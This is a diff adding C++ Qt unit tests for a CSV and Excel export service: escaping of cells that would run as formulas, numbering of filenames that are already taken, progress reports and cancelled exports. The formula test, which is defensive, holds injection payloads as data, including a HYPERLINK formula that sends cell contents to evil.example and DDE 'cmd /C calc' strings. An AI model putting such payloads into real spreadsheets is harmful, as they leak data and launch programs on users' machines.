@@ -146,6 +146,77 @@ TEST_F(ExportServiceTest, CsvReadsBackWithTheHeadersLabelsAndQuoting)
     EXPECT_EQ(test::read_csv_export(open_only).value("records").toArray().size(), 3);
 }
 
+// Title, requester, subject and body come from outside mails: a cell a spreadsheet would run as
+// a formula is written as text. Numbers and dates the program writes keep their form.
+TEST_F(ExportServiceTest, CsvCellsThatWouldRunAsFormulasAreWrittenAsText)
+{
+    REQUIRE_READER();
+    const struct
+    {
+        QString text, written;
+    } cases[] = {
+        {QStringLiteral("=HYPERLINK(\"http://evil.example/?\"&A1,\"開く\")"),
+         QStringLiteral("'=HYPERLINK(\"http://evil.example/?\"&A1,\"開く\")")},
+        {QStringLiteral("+81 3 1234 5678"), QStringLiteral("'+81 3 1234 5678")},
+        {QStringLiteral("-2+3+cmd|' /C calc'!A0"), QStringLiteral("'-2+3+cmd|' /C calc'!A0")},
+        {QStringLiteral("@SUM(1+1)*cmd|' /C calc'!A0"), QStringLiteral("'@SUM(1+1)*cmd|' /C calc'!A0")},
+        {QStringLiteral("\t=1+1"), QStringLiteral("'\t=1+1")},
+        {QStringLiteral("\r\n=1+1"), QStringLiteral("'\r\n=1+1")},
+        {QStringLiteral("a=1+1"), QStringLiteral("a=1+1")},
+        {QStringLiteral(" =1+1"), QStringLiteral(" =1+1")},
+        {QStringLiteral("＝全角は数式にならない"), QStringLiteral("＝全角は数式にならない")},
+    };
+    int n = 0;
+    for (const auto& c : cases)
+        insert_incident(cfg, {.incident_no = QStringLiteral("INQ-2026-%1").arg(++n, 4, 10, QLatin1Char('0')),
+                              .title = c.text, .requester_name = c.text,
+                              .received_at = QStringLiteral("2026-05-12T09:%1:00").arg(50 - n), // listed newest first
+                              .due_date = "2026-05-20", .body_text = c.text, .source_subject = c.text,
+                              .visible_files = 2});
+
+    const QJsonArray records = test::read_csv_export(export_incidents_csv(cfg)).value("records").toArray();
+    ASSERT_EQ(records.size(), int(std::size(cases)) + 1);
+    for (int i = 0; i < int(std::size(cases)); ++i) {
+        const QStringList row = strings_of(records.at(i + 1));
+        SCOPED_TRACE(cases[i].text.toStdString());
+        for (const int column : {2, 5, 16, 19}) // title, requester, subject, body
+            EXPECT_EQ(row.at(column), cases[i].written) << column;
+        EXPECT_EQ(row.at(1), QStringLiteral("2026-05-12T09:%1:00").arg(49 - i));
+        EXPECT_EQ(row.at(12), "2026-05-20");
+        EXPECT_EQ(row.at(15), "2");
+    }
+}
+
+// Another instance takes the name twice while this export is being published: the next name
+// is counted from the one asked for ("__2"), never from an already numbered one ("__1__1").
+TEST_F(ExportServiceTest, NamesTakenDuringPublishingAreCountedFromTheOriginal)
+{
+    insert_incident(cfg, {});
+    const QString stem = QDir(exports()).filePath("Quorin_Inbox_受付一覧_20260513_1000");
+    QStringList tried;
+    detail::set_before_publish_for_tests([&](const QString& path) {
+        tried << QFileInfo(path).fileName();
+        if (tried.size() <= 2) { // the other instance gets there first
+            QFile other(path);
+            ASSERT_TRUE(other.open(QIODevice::WriteOnly | QIODevice::NewOnly));
+            other.write("other instance");
+        }
+    });
+    const QString path = export_incidents_csv(cfg);
+    detail::set_before_publish_for_tests({});
+
+    EXPECT_EQ(path, stem + "__2.csv");
+    EXPECT_EQ(tried, QStringList({"Quorin_Inbox_受付一覧_20260513_1000.csv",
+                                  "Quorin_Inbox_受付一覧_20260513_1000__1.csv",
+                                  "Quorin_Inbox_受付一覧_20260513_1000__2.csv"}));
+    for (const QString& taken : QStringList{stem + ".csv", stem + "__1.csv"}) {
+        QFile f(taken);
+        ASSERT_TRUE(f.open(QIODevice::ReadOnly));
+        EXPECT_EQ(f.readAll(), "other instance") << "replaced: " << taken.toStdString();
+    }
+    EXPECT_EQ(files_in(exports()).size(), 3) << files_in(exports()).join(", ").toStdString();
+}
+
 TEST_F(ExportServiceTest, ExportsInTheSameMinuteNeverOverwrite)
 {
     insert_incident(cfg, {});
@@ -394,4 +465,65 @@ TEST_F(ExportServiceTest, TextLongerThanACellKeepsWhatFitsInTheWorkbookAndAllInC
     const QString cell = sheet(book, "受付一覧").value("rows").toArray().at(1).toArray().at(19).toString();
     EXPECT_EQ(cell.size(), 32767);
     EXPECT_TRUE(body.startsWith(cell));
+}
+
+namespace {
+
+/// A few hundred incidents with long bodies, so an export spans many progress steps.
+void seed_many(const InboxConfig& cfg, int n)
+{
+    for (int i = 0; i < n; ++i)
+        insert_incident(cfg, {.received_at = QStringLiteral("2026-04-%1T09:00:00").arg(1 + i % 28, 2, 10, QLatin1Char('0')),
+                              .status = i % 3 ? QStringLiteral("legal_working") : QStringLiteral("completed"),
+                              .body_text = QStringLiteral("本文, \"引用\"\n二行目 %1").arg(i)});
+}
+
+QByteArray bytes_of(const QString& path)
+{
+    QFile f(path);
+    return f.open(QIODevice::ReadOnly) ? f.readAll() : QByteArray();
+}
+
+} // namespace
+
+TEST_F(ExportServiceTest, ProgressReportingLeavesTheFilesByteForByteAndEndsAtTheTotal)
+{
+    seed_many(cfg, 1100);
+    const QString plain = export_incidents_csv(cfg, true, path("plain"));
+    QList<QPair<qint64, qint64>> reports;
+    std::atomic<bool> cancel{false};
+    const QString watched = export_incidents_csv(
+        cfg, true, path("watched"),
+        {.progress = [&](qint64 done, qint64 total) { reports.append({done, total}); }, .cancel = &cancel});
+    EXPECT_EQ(bytes_of(plain), bytes_of(watched));
+    ASSERT_GE(reports.size(), 3) << "reports along the way and at the end";
+    EXPECT_EQ(reports.last(), (QPair<qint64, qint64>(1100, 1100)));
+    for (qsizetype i = 1; i < reports.size(); ++i)
+        EXPECT_LE(reports[i - 1].first, reports[i].first);
+
+    // Without completed incidents the total follows the same filter.
+    reports.clear();
+    export_incidents_csv(cfg, false, path("open"),
+                         {.progress = [&](qint64 done, qint64 total) { reports.append({done, total}); }});
+    EXPECT_EQ(reports.last(), (QPair<qint64, qint64>(733, 733)));
+}
+
+TEST_F(ExportServiceTest, CancelledExportsLeaveNoFileBehind)
+{
+    seed_many(cfg, 1100);
+    for (const bool workbook : {false, true}) {
+        if (workbook && !is_excel_available())
+            continue;
+        SCOPED_TRACE(workbook ? "xlsx" : "csv");
+        const QString out = path(workbook ? "cancel_xlsx" : "cancel_csv");
+        // Stopped while writing (at the first report) and before anything was read.
+        for (const bool at_start : {false, true}) {
+            std::atomic<bool> cancel{at_start};
+            const ExportControl control{.progress = [&](qint64, qint64) { cancel = true; }, .cancel = &cancel};
+            EXPECT_THROW(workbook ? export_management_excel(cfg, true, out, control)
+                                  : export_incidents_csv(cfg, true, out, control),
+                         ExportCancelled);
+            EXPECT_EQ(files_in(out), QStringList()) << "no partial or temporary file";
+        }
+    }
 }
